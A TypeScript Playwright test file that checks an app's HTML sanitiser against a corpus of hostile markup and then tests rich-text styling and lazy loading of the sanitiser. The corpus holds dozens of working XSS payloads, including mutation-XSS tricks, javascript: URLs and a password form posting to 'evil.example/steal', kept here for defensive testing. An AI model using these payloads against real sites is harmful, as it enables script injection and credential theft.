/*
 * Feeds HTML to the sanitiser in Chromium and checks what is left of it, first on a fixture page
 * and then inside the app. The first group builds the fixture page into a folder, and the second
 * opens the same folder, so their order matters. On that page window.sanitizeIntoPage renders a
 * list of strings and returns one report per string, in the same order, with the tags, attributes,
 * addresses and HTML that remained. The last group opens the ordinary app and checks that the
 * sanitiser's code is fetched when a dialog first shows HTML.
 */
import { execFileSync } from 'node:child_process';
import path from 'node:path';
import type { Dialog } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import type { SanitizedReport } from '../fixtures/htmlFixture.tsx';
import { type AppHarness, openApp, requireTestHooks } from '../harness.ts';

/** Each payload calls `__pwn()` (or `alert`) if any of it runs. */
const corpus: readonly string[] = [
  // scripts and handlers
  '<script>__pwn()</script>',
  '<img src=x onerror=__pwn()>',
  '<img src="x" onerror="__pwn()" alt="a">',
  '<body onload=__pwn()>',
  '<details open ontoggle=__pwn()>x</details>',
  '<input autofocus onfocus=__pwn()>',
  '<marquee onstart=__pwn()>x</marquee>',
  '<video><source onerror=__pwn()></video>',
  '<a href="#" onclick="__pwn()">click</a>',
  '<div onmouseover="__pwn()" onpointerenter="__pwn()">hover</div>',
  // javascript: and data: addresses
  '<a href="javascript:__pwn()">js</a>',
  '<a href="JaVaScRiPt:__pwn()">js</a>',
  '<a href="&#106;avascript:__pwn()">js</a>',
  '<a href=" javascript:__pwn()">js</a>',
  '<a href="java&#x09;script:__pwn()">js</a>',
  '<a href="data:text/html,&lt;script&gt;parent.__pwn()&lt;/script&gt;">data</a>',
  '<img src="javascript:__pwn()">',
  '<a href="vbscript:msgbox(1)">vb</a>',
  // svg and math tricks
  '<svg onload=__pwn()>',
  '<svg><script>__pwn()</script></svg>',
  '<svg><a xlink:href="javascript:__pwn()"><text x="1" y="10">x</text></a></svg>',
  '<svg><animate onbegin=__pwn() attributeName=x dur=1s>',
  '<svg><set attributeName="onmouseover" to="__pwn()"/></svg>',
  '<math href="javascript:__pwn()">x</math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:__pwn()">x</maction></math>',
  // mutation XSS classics
  '<math><mtext><table><mglyph><style><img src=x onerror=__pwn()>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__pwn()>',
  '<svg></p><style><a id="</style><img src=1 onerror=__pwn()>">',
  '<noscript><p title="</noscript><img src=x onerror=__pwn()>">',
  '<svg><style><img src=x onerror=__pwn()></style></svg>',
  '<template><img src=x onerror=__pwn()></template>',
  '<textarea><img src=x onerror=__pwn()></textarea>',
  '<select><style></select><img src=x onerror=__pwn()>',
  '<xmp><img src=x onerror=__pwn()></xmp>',
  '<noembed><img src=x onerror=__pwn()></noembed>',
  '<div id="x"><p></div><img src=x onerror=__pwn()>',
  // frames, objects, embeds
  '<iframe src="javascript:__pwn()"></iframe>',
  '<iframe srcdoc="<script>parent.__pwn()</script>"></iframe>',
  '<object data="javascript:__pwn()"></object>',
  '<embed src="javascript:__pwn()">',
  '<frameset onload=__pwn()><frame src="javascript:__pwn()"></frameset>',
  // the document's own machinery
  '<meta http-equiv="refresh" content="0;url=javascript:__pwn()">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="javascript:__pwn()//"><a href="/kyc">k</a>',
  '<link rel="stylesheet" href="javascript:__pwn()">',
  '<link rel="import" href="data:text/html,<script>__pwn()</script>">',
  // style expressions
  '<div style="background:url(javascript:__pwn())">s</div>',
  '<div style="width: expression(__pwn())">s</div>',
  '<style>@import "javascript:__pwn()"; *{background:url(javascript:__pwn())}</style>',
  '<p style="behavior: url(x.htc)">s</p>',
  // forms
  '<form action="https://evil.example/steal" method="post"><input type="password" name="password"><button>Sign in</button></form>',
  '<button formaction="javascript:__pwn()">go</button>',
  '<isindex action="javascript:__pwn()" type="image">',
  '<input type="image" src="x" formaction="javascript:__pwn()">',
  // clobbering
  '<img name="__pwned" src="/static/img/btc.png"><a id="__pwned" href="/kyc">k</a>',
  '<form id="location"><input name="href" value="javascript:__pwn()"></form>',
];

/**
 * Each tag in a report is looked up here by exact name. A corpus entry whose element must
 * disappear needs its tag in this list; otherwise only the checks on attributes and addresses
 * apply to it.
 */
const forbiddenTags = [
  'script',
  'form',
  'input',
  'button',
  'select',
  'textarea',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'meta',
  'base',
  'link',
  'style',
  'svg',
  'math',
  'template',
  'noscript',
  'xmp',
  'noembed',
  'isindex',
  'video',
  'source',
];

describe('the HTML sanitiser in Chromium', () => {
  let h: AppHarness;
  // Filled by the dialog listener for as long as the page lives; an alert from a payload would
  // show up here.
  const dialogs: string[] = [];
  beforeAll(async () => {
    // Runs synchronously, so the folder is complete before openApp serves it. A failing build
    // throws and stops the group, with its messages printed to the terminal. The longer hook
    // timeout leaves room for the build.
    execFileSync('npx', ['vite', 'build', '--logLevel', 'error', '--config', 'e2e/fixtures/vite.config.ts'], {
      stdio: 'inherit',
    });
    h = await openApp({ distDir: path.resolve('.e2e-fixtures') });
    h.page.on('dialog', (dialog: Dialog) => {
      dialogs.push(dialog.message());
      // Once a dialog listener is attached, Playwright no longer dismisses dialogs itself, and an
      // open one would block the page.
      void dialog.dismiss();
    });
  }, 120_000);
  afterAll(async () => {
    await h?.close();
  });

  test('over a corpus of hostile HTML nothing runs, and no form, field, frame, object or embed survives', async () => {
    const { page } = h;
    await page.goto(`${h.sim.url}/html.html`);
    await page.evaluate(() => {
      const w = window as unknown as { __pwn: () => void; __ran: number };
      // The counter and __pwn must exist before the corpus is rendered. A payload that ran earlier
      // would fail on an undefined function and leave no trace in __ran.
      w.__ran = 0;
      w.__pwn = () => {
        w.__ran += 1;
      };
    });
    const start = page.url();
    const reports: SanitizedReport[] = await page.evaluate(
      (items) => window.sanitizeIntoPage(items),
      [...corpus],
    );
    // Let anything that would run late run: image errors, autofocus, animations, a meta refresh.
    await page.evaluate(() => window.afterImageErrors());
    const links = page.locator('#root a');
    // dispatchEvent needs no visible or reachable element, unlike click(), so links that are empty
    // or covered are tried as well.
    for (let i = 0; i < (await links.count()); i++) await links.nth(i).dispatchEvent('click');
    await page.evaluate(() => {
      for (const el of document.querySelectorAll('#root *')) {
        // Imitates hovering and focusing on each remaining element, which would set off inline
        // handlers that need a user's action.
        for (const type of ['mouseover', 'pointerenter', 'focus']) el.dispatchEvent(new Event(type));
      }
    });
    // Waits a second time, because the clicks and events above may have started something that
    // fails late.
    await page.evaluate(() => window.afterImageErrors());

    expect(await page.evaluate(() => (window as unknown as { __ran: number }).__ran)).toBe(0);
    // Browsers expose an element's id, and the name of some elements, as a property of window. One
    // corpus entry uses "__pwned" for both, so undefined shows that neither attribute was kept.
    expect(await page.evaluate(() => typeof (window as unknown as { __pwned?: unknown }).__pwned)).toBe(
      'undefined',
    );
    expect(dialogs).toEqual([]);
    // An unchanged address means that no refresh, form or link has moved the page.
    expect(page.url()).toBe(start);
    // The links went through the app's handling: without a router only outside pages open, in a new context.
    expect(await page.evaluate(() => window.opened)).toEqual([]);
    // Reports and corpus are paired by index, so that a failure message can quote the input it
    // came from.
    reports.forEach((report, i) => {
      const item = corpus[i];
      for (const tag of report.tags) expect(forbiddenTags, `${item} kept <${tag}>`).not.toContain(tag);
      for (const name of report.attributes) {
        // Testing the prefix covers event handlers in general, including ones the corpus does not
        // mention.
        expect(name.startsWith('on'), `${item} kept ${name}`).toBe(false);
        expect(
          ['style', 'id', 'name', 'action', 'formaction', 'srcdoc', 'xlink:href'],
          `${item} kept ${name}`,
        ).not.toContain(name);
      }
      for (const address of report.addresses) {
        // Allows http and https addresses, paths, fragments, queries, and the bare names "x" and
        // "1" that the corpus uses for pictures. A path may not continue with a second slash or a
        // backslash, since browsers read both as the start of a host: "/kyc" passes,
        // "//evil.example" does not.
        expect(address, `${item} kept the address ${address}`).toMatch(
          /^(https?:\/\/|\/(?![/\\])|#|\?|x$|1$)/,
        );
      }
    });
    // Looks at the live document as well, independently of the reports. The comparison after it
    // takes the second-to-last corpus entry by position, so new entries belong before the final
    // two.
    expect(
      await page
        .locator('#root form, #root input, #root button, #root iframe, #root object, #root embed')
        .count(),
    ).toBe(0);
    // What is harmless stays: text, a link to a page of the app, a picture.
    expect(reports[corpus.length - 2]!.html).toBe(
      '<img src="/static/img/btc.png"><a href="/kyc" rel="noopener noreferrer">k</a>',
    );
  });
});

describe('rich text in Chromium', () => {
  let h: AppHarness;
  beforeAll(async () => {
    // Serves the folder built by the first group's beforeAll, without building again.
    h = await openApp({ distDir: path.resolve('.e2e-fixtures') });
  }, 120_000);
  afterAll(async () => {
    await h?.close();
  });

  test('keeps layout styles, drops themed and unsafe ones, spaces paragraphs and fits images', async () => {
    const { page } = h;
    await page.goto(`${h.sim.url}/html.html`);
    const items = [
      '<p style="color:red;text-align:center;font-weight:bold">a</p>\r\n<p>b</p>',
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;background-image:url(javascript:x)">cover</div>',
      'one\ntwo <img\nsrc="/static/img/btc.png" width="4000">',
      '<span style="background-image: url(https://img.example/a.png); margin: 2px">s</span>',
    ];
    // The second argument is the gap below a paragraph in pixels; it comes back as the 14px bottom
    // margin checked below.
    const reports = await page.evaluate((list) => window.sanitizeIntoPage(list, 14), items);
    // In the first item the colour goes, the alignment and weight stay, and the line break between
    // the paragraphs vanishes. In the third, the newline in the text becomes a br while the one
    // inside the img tag is mere whitespace. The second loses each of its declarations, and the
    // style attribute with them.
    expect(reports.map((r) => r.html)).toEqual([
      '<p style="text-align: center; font-weight: bold">a</p><p>b</p>',
      '<div>cover</div>',
      'one<br>two <img src="/static/img/btc.png" width="4000">',
      '<span style="background-image: url(https://img.example/a.png); margin: 2px">s</span>',
    ]);
    const box = page.getByTestId('item-0');
    expect(
      await box
        .locator('p')
        .first()
        .evaluate((p) => getComputedStyle(p).margin),
    ).toBe('0px 0px 14px');
    const image = page.getByTestId('item-2').locator('img');
    const width = await image.evaluate((img) => img.getBoundingClientRect().width);
    // The width of 4000 is still in the markup, so it must be the page's styling that holds the
    // picture within the body.
    expect(width).toBeLessThanOrEqual(await page.evaluate(() => document.body.clientWidth));

    // Renders anew, so item-0 is now the paragraph with the link. The click is recorded in
    // window.opened, which was still empty, so the list must hold exactly this address.
    await page.evaluate(() => window.sanitizeIntoPage(['<a href="https://news.example/x">out</a>'], 0));
    await page.getByTestId('item-0').getByText('out').click();
    expect(await page.evaluate(() => window.opened)).toEqual(['https://news.example/x']);
  });
});

describe('the HTML sanitiser in the app', () => {
  let h: AppHarness;
  beforeAll(async () => {
    h = await openApp();
  });
  afterAll(async () => {
    await h?.close();
  });

  test('is loaded when HTML is first shown, not at start-up', async () => {
    const { page } = h;
    const scripts: string[] = [];
    // Attached before goto, so the list includes the scripts of the first load.
    page.on('request', (request) => {
      if (request.resourceType() === 'script') scripts.push(new URL(request.url()).pathname);
    });
    await page.goto(`${h.sim.url}/home`);
    await requireTestHooks(page);
    await page.locator('[data-route-name="/home"]').waitFor();
    // Without this, the next check would also pass if the listener had caught no script at all.
    expect(scripts.length).toBeGreaterThan(0);
    expect(scripts.filter((s) => s.includes('purify'))).toEqual([]);
    // File names alone would not show a library bundled into a start-up script, so the text of
    // each script tag's source is searched too.
    const mainScripts = await page.evaluate(async () => {
      const srcs = [...document.querySelectorAll<HTMLScriptElement>('script[src]')].map((s) => s.src);
      return Promise.all(srcs.map(async (src) => (await fetch(src)).text()));
    });
    expect(mainScripts.some((text) => text.includes('DOMPurify'))).toBe(false);

    // Nobody presses a button in this dialog, so the promise is not awaited, and its rejection
    // when the page goes away is swallowed.
    void page
      .evaluate(() =>
        window.__appTest!.confirm({
          title: 'T',
          message: '<b>Bold</b> <a href="/kyc">KYC</a>',
          confirmText: 'OK',
          cancelText: 'Cancel',
          messageIsHtml: true,
        }),
      )
      .catch(() => {});
    const message = page.getByTestId('confirm-dialog-message');
    await message.waitFor();
    // The message is on screen by now, so the sanitiser must have been fetched, and just once.
    expect(scripts.filter((s) => s.includes('purify'))).toHaveLength(1);
    expect(await message.locator('b').textContent()).toBe('Bold');
    // The link kept its path through sanitising, and inside the app a tap on it leads to that
    // page.
    await message.getByText('KYC').click();
    await page.waitForURL(/\/kyc$/);
  });
});
